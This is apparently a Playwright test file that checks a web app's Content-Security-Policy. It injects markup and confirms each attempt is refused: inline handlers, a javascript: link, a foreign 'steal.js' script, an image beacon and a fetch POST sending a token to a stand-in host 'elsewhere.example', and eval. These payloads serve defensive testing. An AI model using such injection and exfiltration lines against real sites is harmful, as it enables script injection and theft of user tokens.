// The start page's content policy: every screen works under it without one
// refusal, and what injected script would do (run, call out) is refused.

import type { Page } from '@playwright/test';
import { expect, signIn, test } from './fixtures.ts';
import { SIGNED_IN, visit } from './screens.ts';

declare global {
  interface Window {
    __refused?: string[];
    __ran?: string[];
  }
}

/** Runs before the page's scripts: every refusal of the policy is kept, as the page reports it. */
function recordRefusals(): void {
  const refused: string[] = [];
  Object.defineProperty(window, '__refused', { value: refused });
  document.addEventListener('securitypolicyviolation', (event) =>
    refused.push(`${event.effectiveDirective} ${event.blockedURI}`),
  );
}

const refusals = (page: Page) => page.evaluate(() => [...(window.__refused ?? [])]);

/**
 * Console errors and warnings and uncaught exceptions of the page, from now on. A
 * library that cannot put its sheet into the page under the policy only warns.
 */
function pageErrors(page: Page): string[] {
  const errors: string[] = [];
  page.on('console', (message) => {
    if (!['error', 'warning'].includes(message.type())) return;
    // The tests' own setting, not the app's.
    if (message.text() === 'Service Worker registration blocked by Playwright') return;
    errors.push(message.text());
  });
  page.on('pageerror', (error) => errors.push(error.message));
  return errors;
}

test.beforeEach(async ({ page }) => {
  await page.addInitScript(recordRefusals);
});

test('every screen works under the policy with nothing refused and a clean console', async ({
  page,
  openApp,
}) => {
  test.setTimeout(120_000);
  const errors = pageErrors(page);
  const response = await page.request.get('/');
  expect(response.headers()['content-security-policy']).toBe("frame-ancestors 'self'");
  await openApp('/');
  await expect(page.locator('#submitButton')).toHaveText('Sign In');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  // The start page's own inline scripts, each by its hash.
  expect(policy).toMatch(/(^|; )script-src 'self'( 'sha256-[\w+/=]+')+(;|$)/);
  expect(policy).not.toMatch(/unsafe-inline|unsafe-eval|\*/);

  // The framed dialog shows the service's own page.
  await page.getByRole('link', { name: 'Need To Signup?' }).click();
  const popup = page.locator('.modal.showInPopup');
  await expect(popup.frameLocator('iframe').locator('form')).toBeVisible();
  await popup.locator('.modal-footer').getByRole('button', { name: 'Close' }).click();
  await expect(popup).toHaveCount(0);

  const found: string[] = (await refusals(page)).map((r) => `#login: ${r}`);
  await signIn(page);
  for (const screen of SIGNED_IN) {
    const before = (await refusals(page)).length;
    await visit(page, screen);
    const where = screen.route + (screen.open ? ' (dialog)' : '');
    found.push(...(await refusals(page)).slice(before).map((r) => `${where}: ${r}`));
    await page.keyboard.press('Escape');
    await expect(page.locator('.modal.show')).toHaveCount(0);
  }
  expect(found).toEqual([]);
  expect(errors).toEqual([]);
});

const ATTEMPTS: { what: string; inject: string; refused: RegExp }[] = [
  {
    what: 'an inline handler',
    inject: `<img src="/favicon.png?x" onload="window.__ran.push('handler')">`,
    refused: /^script-src-attr inline$/,
  },
  {
    what: 'a script address',
    inject: `<a id="injected" href="javascript:window.__ran.push('address')">x</a>`,
    refused: /^script-src-elem inline$/,
  },
  {
    what: 'a foreign script',
    inject: `<script src="https://elsewhere.example/steal.js"></script>`,
    refused: /^script-src-elem https:\/\/elsewhere\.example\/steal\.js$/,
  },
  {
    what: 'a picture that carries data out',
    inject: `<img src="https://elsewhere.example/collect?token=1">`,
    refused: /^img-src https:\/\/elsewhere\.example\/collect/,
  },
  {
    what: 'a frame of a foreign page',
    inject: `<iframe src="https://elsewhere.example/"></iframe>`,
    refused: /^frame-src https:\/\/elsewhere\.example/,
  },
];

test.describe('what injected markup tries is refused', () => {
  test.beforeEach(async ({ page, openApp }) => {
    await openApp('/');
    await expect(page.locator('#submitButton')).toHaveText('Sign In');
    await page.evaluate(() => Object.defineProperty(window, '__ran', { value: [] }));
  });

  for (const attempt of ATTEMPTS) {
    test(attempt.what, async ({ page }) => {
      await page.evaluate((markup) => {
        const holder = document.createElement('div');
        holder.innerHTML = markup;
        // A script put in by markup never runs; one made by script that ran would.
        for (const parsed of holder.querySelectorAll('script')) {
          const made = document.createElement('script');
          made.src = parsed.src;
          parsed.replaceWith(made);
        }
        document.body.append(holder);
        holder.querySelector<HTMLAnchorElement>('#injected')?.click();
      }, attempt.inject);
      await expect.poll(() => refusals(page)).toContainEqual(expect.stringMatching(attempt.refused));
      expect(await page.evaluate(() => window.__ran)).toEqual([]);
    });
  }

  test('script that did run can neither evaluate text nor send what it read elsewhere', async ({ page }) => {
    // Run from a timer, as the page's own code would be: the test's own evaluation is exempt.
    const outcome = await page.evaluate(
      () =>
        new Promise<string[]>((done) =>
          setTimeout(async () => {
            const tries: string[] = [];
            try {
              eval('1');
              tries.push('eval ran');
            } catch {
              tries.push('eval refused');
            }
            try {
              await fetch('https://elsewhere.example/collect', { method: 'POST', body: 'token' });
              tries.push('fetch sent');
            } catch {
              tries.push('fetch refused');
            }
            done(tries);
          }, 0),
        ),
    );
    expect(outcome).toEqual(['eval refused', 'fetch refused']);
    await expect
      .poll(() => refusals(page))
      .toEqual(['script-src eval', expect.stringMatching(/^connect-src https:\/\/elsewhere\.example\//)]);
  });
});

test('a printed screen keeps the styles of its elements, with nothing refused', async ({
  page,
  openApp,
  phoneBridge,
}) => {
  test.skip(phoneBridge.installed, 'printing is offered in a desktop browser only');
  await openApp('/');
  await signIn(page);
  await page.evaluate(() => (location.hash = '#vacations/3/comments'));
  const indents = () =>
    page.evaluate((sheet) => {
      const blocks = document.querySelectorAll<HTMLElement>(`${sheet} .commentBlock`);
      return [...blocks].map((block) => block.style.marginLeft);
    }, '#content');
  await expect.poll(async () => (await indents()).filter(Boolean).length).toBeGreaterThan(0);
  const shown = await indents();
  const before = (await refusals(page)).length;
  const printed = await page.evaluate(() => {
    let seen: string[] = [];
    window.print = () => {
      const blocks = document.querySelectorAll<HTMLElement>('.printSheet .commentBlock');
      seen = [...blocks].map((block) => block.style.marginLeft);
    };
    document.querySelector<HTMLElement>('#appBottomBar .navPrintBtn')!.click();
    return seen;
  });
  expect(printed).toEqual(shown);
  expect((await refusals(page)).slice(before)).toEqual([]);
});
